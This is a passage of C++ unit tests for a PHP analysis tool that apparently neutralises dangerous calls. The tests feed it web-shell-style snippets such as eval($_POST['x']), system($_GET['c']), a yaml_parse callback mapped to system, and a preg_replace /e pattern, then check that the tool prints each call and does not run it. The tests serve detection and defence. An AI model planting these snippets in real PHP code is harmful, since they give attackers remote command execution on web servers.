  EXPECT_NE(out.find("eval($_POST[\"a\"]);\n"), std::string::npos) << out;
  EXPECT_NE(out.find("stub\n"), std::string::npos) << out;
  EXPECT_NE(out.find("system($_GET[\"c\"]);\n"), std::string::npos) << out;
  EXPECT_EQ(out.find("idle"), std::string::npos) << out;
  EXPECT_EQ(out.find("late"), std::string::npos) << out;
  // The looping closure is cut off by its slice, and that cut must stay silent: PHP's time limit
  // message would read as if the whole run had timed out.
  EXPECT_EQ(out.find("Maximum execution time"), std::string::npos) << out;
}

// One function nobody called that loops (whatever it catches) or throws does
// not keep the decoder from the others: each runs in a slice of the run's
// wall limit, and what it leaves unwinding is cleared before the next; a
// slice a fatal error cut short does not outlive its run.
TEST(DarareUncalledTest, LoopingOrThrowingFunctionDoesNotStopTheOthers) {
  // The two functions whose lines are expected stand first and last, with the loops and throws
  // between them. The hard case is catches: it wraps its loop in a catch for Throwable inside an
  // endless for, so a slice that ended with an ordinary exception would print caught and start
  // over. K::first throws before K::second gets its turn, so one failing method must not cost the
  // class its others.
  const char* script =
      "<?php function shows() { eval($_POST['x']); }\n"
      "function throws() { throw new Exception('no'); }\n"
      "function loops() { while (true) {} }\n"
      "function catches() { for (;;) { try { while (true) {} } catch (Throwable $e) { echo 'caught'; } } }\n"
      "class K { function first() { throw new Error('no'); } function second() { system($_GET['c']); } }\n";
  darare_set_call_uncalled(1);
  // A run whose function ended in a fatal error inside its slice first:
  // the next run's slices must still work.
  engine_set_wall_limit(5000);
  // 1 << 30 bytes is 1 GiB, more than the script's memory limit allows, so big ends in a fatal
  // error and not in an exception. The script itself does not call big; it runs only because the
  // setting is on.
  std::string fatal = test::RunScript("<?php function big() { $a = str_repeat('x', 1 << 30); }");
  // Guards the setup: without the memory error the second run would not follow a slice cut short
  // and would prove nothing about that case.
  EXPECT_NE(fatal.find("Allowed memory size"), std::string::npos) << fatal;
  // Given again so that the slices of the second run do not depend on what the fatal run left
  // behind.
  engine_set_wall_limit(5000);
  std::string out = test::RunScript(script);
  darare_set_call_uncalled(0);
  engine_set_wall_limit(0);
  EXPECT_NE(out.find("eval($_POST[\"x\"]);\n"), std::string::npos) << out;
  EXPECT_NE(out.find("system($_GET[\"c\"]);\n"), std::string::npos) << out;
  // Shows that script code cannot catch the end of its slice, not even through Throwable.
  EXPECT_EQ(out.find("caught"), std::string::npos) << out;
  EXPECT_EQ(out.find("Maximum execution time"), std::string::npos) << out;
}

// yaml_parse calls what the script maps a tag to: a command runner named
// there is the neutralised one, which shows the command and runs nothing.
TEST(DarareYamlTest, CallbackToACommandRunnerRunsNothing) {
  test::TempDir dir;
  // A path inside the test's own directory exists only if touch really ran, so the last check
  // looks at the effect and not just at the printed line.
  const std::string victim = (dir.path() / "touched").string();
  // The tag !run selects the callback, and the scalar's text, touch and the path, becomes its
  // first argument. The name system thus reaches the module as a string in an array, not as a call
  // written in the script. The !x entry maps to exec, but no node in the YAML text carries that
  // tag.
  std::string out = RunScript("<?php yaml_parse('k: !run touch " + victim +
                              "', 0, $n, array('!run' => 'system', '!x' => 'exec'));");
  EXPECT_NE(out.find("system(touch " + victim + ")"), std::string::npos) << out;
  EXPECT_FALSE(std::filesystem::exists(victim));
}

TEST(DarareEvalTest, ParseErrorInEvalIsReportedAndTheScriptGoesOn) {
  // The placeholder text $_POST["cmd"] is itself the code handed to eval. It has no closing
  // semicolon, so PHP reports a syntax error, eval returns false, and var_dump prints bool(false)
  // before the script goes on.
  std::string out = RunScript("<?php var_dump(eval($_POST['cmd'])); echo 'goes on';");
  // The message is checked in two pieces because the path of the script file stands between them.
  EXPECT_EQ(out.rfind("eval($_POST[\"cmd\"]);\n\nParse error: syntax error", 0), 0u) << out;
  EXPECT_NE(out.find("eval()'d code on line 1\nbool(false)\ngoes on"), std::string::npos) << out;
}

TEST(DarareEvalTest, PregReplaceOfCodeThatDoesNotCompileIsFatalAfterItsLine) {
  // The e modifier makes the replacement x( code, and its open bracket cannot compile. The line
  // showing the call is printed before compiling, so it survives the fatal error. Unlike a parse
  // error in eval, this one ends the script, so after must not appear.
  std::string out = RunScript("<?php echo preg_replace('/(a)/e', 'x(', 'a'); echo 'after';");
  EXPECT_EQ(out.rfind("preg_replace(\"pattern,x(,a\")\n", 0), 0u) << out;
  EXPECT_NE(out.find("Failed evaluating code: \nx("), std::string::npos) << out;
  EXPECT_EQ(out.find("after"), std::string::npos) << out;
}

std::string CaseName(const testing::TestParamInfo<Case>& info) { return info.param.name; }

// Scripts that once crashed the decoding child.
const Case kCrashCases[] = {
    {"UndefinedConstantInNamespace",
     "<?php namespace A; echo @NOPE, '|', \\PHP_EOL === PHP_EOL ? 'eol' : '', '|', @STDOUT;", "NOPE|eol|STDOUT"},
    {"TypeErrorInsideAFunctionLeavesNull", "<?php $f = 'abc'; $x = @pow($f, 2); $n = 2; var_dump($x, $n * 3);",
     "NULL\nint(6)\n"},
};

// A full name joins the prefix, the fixture, Output and the row's name, as in
// Hooks/DarareTest.Output/EvalReturnValue, so one row can be run through a filter. ValuesIn copies
// the rows; their pointers refer to string literals, which live as long as the program.
INSTANTIATE_TEST_SUITE_P(Hooks, DarareTest, testing::ValuesIn(kCases), CaseName);
// A prefix of its own lets these rows be run apart from the others. In the first, NOPE is used
// inside namespace A yet prints without the A. In the second, pow on 'abc' leaves NULL in $x, and
// $n * 3 still gives 6, so the values after the failed call are intact.
INSTANTIATE_TEST_SUITE_P(Crashes, DarareTest, testing::ValuesIn(kCrashCases), CaseName);

}  // namespace
}  // namespace qx::php
